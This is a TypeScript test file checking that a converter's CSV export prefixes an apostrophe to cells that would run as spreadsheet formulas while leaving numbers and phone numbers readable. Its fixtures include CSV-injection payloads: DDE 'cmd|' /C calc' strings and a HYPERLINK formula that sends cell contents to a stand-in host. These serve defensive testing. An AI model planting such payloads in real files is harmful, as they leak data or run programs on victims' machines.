// Cells of foreign data that a spreadsheet program would run as a formula are written as text, in every CSV the
// program makes; plain numbers and phone numbers stay readable.
import assert from 'node:assert/strict';
import { mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import * as path from 'node:path';
import { test } from 'node:test';
import * as X from '@e965/xlsx';
import { csvZelle } from '../../src/kern/csv.js';
import { umwandeln } from '../../src/verteiler/umwandeln.js';
import { ablage } from '../hilfen/ablage.js';

const { ablegen } = ablage('csv');

// What attackers put into contact files and tables (OWASP's list), and what must stay as it is.
const ZELLEN: Array<[unknown, string]> = [
  ['=1+2', "'=1+2"],
  ['=HYPERLINK("http://x.example/?"&A1;"Klick")', `"'=HYPERLINK(""http://x.example/?""&A1;""Klick"")"`],
  ["+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"],
  ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
  ['@SUM(1+9)*cmd|\' /C calc\'!A0', "'@SUM(1+9)*cmd|' /C calc'!A0"],
  ['\t=1+2', "'\t=1+2"],
  ['\r=1+2', `"'\r=1+2"`],
  ['+49 151 2345678 (cmd|calc)', "'+49 151 2345678 (cmd|calc)"],
  ['+49 1 (cell) | =1+2', "'+49 1 (cell) | =1+2"],
  ['-A1', "'-A1"],
  // plainly numbers
  ['-12,5', '-12,5'],
  ['+49 30 1234567', '+49 30 1234567'],
  ['+49 (0)30 123-456', '+49 (0)30 123-456'],
  ['+49 170 1234567 (cell,voice) | 030 123', '+49 170 1234567 (cell,voice) | 030 123'],
  ['-1.234,56', '-1.234,56'],
  [-3.5, '-3,5'],
  [12.5, '12,5'],
  // the rest as before: only a formula's first character counts
  ['a=b', 'a=b'],
  [' =1', ' =1'],
  ['Müller; Anna', '"Müller; Anna"'],
  ['', ''],
  [null, ''],
];

test('csvZelle: a leading apostrophe for what would start a formula, numbers and phone numbers untouched', () => {
  for (const [wert, erwartet] of ZELLEN) assert.equal(csvZelle(wert), erwartet, JSON.stringify(wert));
});

/** The cells of a CSV we wrote, as a spreadsheet library reads them back (every cell as its text). */
function zellen(csv: string): string[][] {
  const text = readFileSync(csv, 'utf8');
  assert.ok(text.startsWith('\uFEFF'));
  const mappe = X.read(text.slice(1), { type: 'string', FS: ';', raw: true });
  return X.utils.sheet_to_json<string[]>(mappe.Sheets[mappe.SheetNames[0]!]!, { header: 1, raw: false, defval: '' });
}

test('every CSV the program writes from foreign data: contacts, data tables and spreadsheets', async () => {
  const vcard = ['BEGIN:VCARD', 'VERSION:3.0', 'FN:=HYPERLINK("http://x.example";"Klick")', 'N:;@SUM(1);;;',
    "TEL;TYPE=CELL:+49 151 2345678", "TEL;TYPE=WORK:+1+cmd|' /C calc'!A0", 'NOTE:-2+3', 'END:VCARD', ''].join('\r\n');
  const [kontakte] = await umwandeln('kontakte-csv', [ablegen('kontakte.vcf', vcard)]);
  const kontakt = zellen(kontakte!)[1]!;
  assert.equal(kontakt[0], '\'=HYPERLINK("http://x.example";"Klick")');
  assert.equal(kontakt[1], "'@SUM(1)");
  assert.equal(kontakt[5], "'+49 151 2345678 (cell) | +1+cmd|' /C calc'!A0 (work)");
  assert.equal(kontakt[10], "'-2+3");

  const daten = ablegen('liste.json', JSON.stringify([{ '=Spalte': '=1+2', Telefon: '+49 30 1234567', Betrag: '-12,5' }]));
  const [datenCsv] = await umwandeln('daten-csv', [daten]);
  assert.deepEqual(zellen(datenCsv!), [["'=Spalte", 'Telefon', 'Betrag'], ["'=1+2", '+49 30 1234567', '-12,5']]);

  const ordner = path.dirname(ablegen('platz', ''));
  const blatt = X.utils.aoa_to_sheet([['Name', 'Wert'], ['@cmd', -4], ['=2*3', '+49 30 1234567']]);
  const mappe = X.utils.book_new();
  X.utils.book_append_sheet(mappe, blatt, 'Blatt');
  const xlsx = path.join(ordner, 'tabelle', 'Tabelle.xlsx');
  mkdirSync(path.dirname(xlsx));
  writeFileSync(xlsx, X.write(mappe, { type: 'buffer', bookType: 'xlsx' }) as Uint8Array);
  const [tabelle] = await umwandeln('tabelle-csv', [xlsx]);
  assert.deepEqual(zellen(tabelle!), [['Name', 'Wert'], ["'@cmd", '-4'], ["'=2*3", '+49 30 1234567']]);
});
